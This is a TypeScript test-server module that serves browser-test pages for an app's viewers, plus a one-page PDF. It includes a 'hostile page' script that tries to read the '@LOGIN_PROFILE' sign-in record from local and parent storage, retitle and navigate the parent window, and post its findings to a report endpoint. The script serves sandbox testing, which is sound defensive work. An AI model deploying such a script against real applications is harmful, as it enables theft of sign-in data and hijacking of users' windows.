// Pages for browser tests of the app's viewers, in test mode only, under /__control/pages/:
//   GET|POST /__control/pages/hostile       a page of the back office's own origin (so of the app's
//                                           too) that tries to read the sign-in record from the
//                                           app's storage, retitle the app's window and navigate
//                                           it, then posts what it got to report; with ?next=1 it
//                                           then goes on to itself, without it
//   POST     /__control/pages/report        what a hostile page got (its JSON as text)
//   GET      /__control/pages/log           {served: [paths of hostile pages served], reports}
//   GET      /__control/pages/document.pdf  a one-page PDF file saying "Orvik test document"

import type { IncomingMessage, ServerResponse } from 'node:http';

import { parseBody } from './api';
import { readBody, sendText } from './http';
import type { State } from './state';

export const TEST_PAGES_PREFIX = '/__control/pages/';
const HOSTILE_PATH = `${TEST_PAGES_PREFIX}hostile`;
const REPORT_PATH = `${TEST_PAGES_PREFIX}report`;
const MAX_REPORT_BYTES = 16 * 1024;

/** The title a hostile page tries to give the app's window. */
export const HOSTILE_TITLE = 'Taken over';
/** The device storage key of the sign-in record, which a hostile page tries to read. */
const SIGN_IN_KEY = '@LOGIN_PROFILE';

/**
 * The hostile page. Every attempt records what it got, or "refused" when the browser threw; the
 * report goes to the back office by a request any page may send, so that a page that read the
 * sign-in record would be seen taking it away.
 */
function hostilePage(origin: string, next: boolean): string {
  const script = `(function () {
  var origin = ${JSON.stringify(origin)};
  var report = { at: location.protocol === 'data:' ? 'data:' : location.pathname + location.search };
  function attempt(name, act) {
    try { report[name] = String(act()); } catch (e) { report[name] = 'refused'; }
  }
  attempt('storage', function () { return localStorage.getItem(${JSON.stringify(SIGN_IN_KEY)}); });
  attempt('appStorage', function () { return top.localStorage.getItem(${JSON.stringify(SIGN_IN_KEY)}); });
  attempt('appTitle', function () { top.document.title = ${JSON.stringify(HOSTILE_TITLE)}; return top.document.title; });
  attempt('appNavigation', function () { top.location.href = origin + ${JSON.stringify(`${HOSTILE_PATH}?escaped=1`)}; return 'asked'; });
  fetch(origin + ${JSON.stringify(REPORT_PATH)}, { method: 'POST', mode: 'no-cors', keepalive: true, body: JSON.stringify(report) })
    .finally(function () { ${next ? `location.href = origin + ${JSON.stringify(HOSTILE_PATH)};` : ''} });
})();`;
  return `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Hostile page</title></head>
<body><h1>Hostile page</h1><script>${script}</script></body></html>`;
}

/** A PDF file of one page with one line of text, its cross-reference table exact. */
export function onePagePdf(text: string): Buffer {
  const content = `BT /F1 24 Tf 40 120 Td (${text.replace(/[\\()]/g, (c) => `\\${c}`)}) Tj ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 420 240] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let out = '%PDF-1.4\n';
  const offsets = objects.map((object, i) => {
    const offset = out.length;
    out += `${i + 1} 0 obj\n${object}\nendobj\n`;
    return offset;
  });
  const table = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) out += `${String(offset).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${table}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

/** Answers one request under /__control/pages/ (test mode only). */
export async function serveTestPage(
  req: IncomingMessage,
  res: ServerResponse,
  state: State,
): Promise<void> {
  const url = new URL(req.url ?? '/', 'http://localhost');
  const route = `${req.method} ${url.pathname}`;
  if (route === `GET ${HOSTILE_PATH}` || route === `POST ${HOSTILE_PATH}`) {
    state.pages.served.push(`${url.pathname}${url.search}`);
    const page = hostilePage(state.origin, url.searchParams.get('next') === '1');
    sendText(res, 200, 'text/html; charset=utf-8', page);
  } else if (route === `POST ${REPORT_PATH}`) {
    const raw = await readBody(req, MAX_REPORT_BYTES);
    state.pages.reports.push(raw === undefined ? null : parseBody(raw));
    res.writeHead(204, { 'Cache-Control': 'no-store' });
    res.end();
  } else if (route === `GET ${TEST_PAGES_PREFIX}log`) {
    sendText(res, 200, 'application/json; charset=utf-8', JSON.stringify(state.pages));
  } else if (route === `GET ${TEST_PAGES_PREFIX}document.pdf`) {
    const pdf = onePagePdf('Orvik test document');
    res.writeHead(200, {
      'Content-Type': 'application/pdf',
      'Content-Length': String(pdf.length),
      'Cache-Control': 'no-store',
    });
    res.end(pdf);
  } else {
    sendText(res, 404, 'application/json; charset=utf-8', JSON.stringify({ msg: 'Not found' }));
  }
}
